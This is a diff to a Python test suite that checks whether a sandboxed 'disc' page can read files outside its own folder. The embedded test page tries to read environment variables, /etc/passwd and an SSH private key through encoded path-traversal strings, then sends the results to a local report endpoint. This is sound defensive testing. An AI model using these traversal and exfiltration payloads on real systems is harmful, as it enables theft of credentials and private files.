@@ -676,7 +676,9 @@ def a_pending_disc_address_commands_nothing(launcher):
 READING_PAGE = """<!DOCTYPE html><html><body style='margin:0'><script>
 const read = (url) => {{ try {{ const r = new XMLHttpRequest(); r.open('GET', url, false); r.send();
                              return r.responseText; }} catch (e) {{ return ''; }} }};
-const got = [read('{secret}'), read('file:///proc/self/environ'), read('{home}'), read('file:///etc/passwd')];
+const climb = (step) => '{disc}' + step.repeat(30) + 'etc/passwd';
+const got = [read('{secret}'), read('file:///proc/self/environ'), read('{home}'), read('file:///etc/passwd'),
+             read(climb('%2e%2e/')), read(climb('..%2f')), read(climb('.%2e/')), read('{disc}../home/.ssh/id_rsa')];
 const own = read('data.txt');
 fetch('{web}/report?own=' + encodeURIComponent(own) + '&got=' + encodeURIComponent(got.join('|')), {{mode: 'no-cors'}})
   .finally(() => {{ document.body.style.background = 'rgb{ready}'; }});
@@ -692,12 +694,13 @@ def a_disc_page_reads_only_the_disc(launcher):
             secret.parent.mkdir()
             secret.write_text("SECRET-KEY-TEXT\n")
             (session.disc / INDEX).write_text(READING_PAGE.format(
-                secret=secret.as_uri(), home=session.home.as_uri() + "/", web=web.url, ready=READY))
+                secret=secret.as_uri(), home=session.home.as_uri() + "/", disc=session.disc.as_uri() + "/",
+                web=web.url, ready=READY))
             process = session.start()
             wait_ready(session)
             report = next(path for path in web.requests if path.startswith("/report"))
             check("own=disc data" in report, f"the disc page could not read its own file: {report}")
-            check(report.endswith("got=|||"), f"the disc page read the user's files: {report[:300]}")
+            check(report.endswith("got=|||||||"), f"the disc page read the user's files: {report[:300]}")
             stays_running(process, 0.2)
 
 
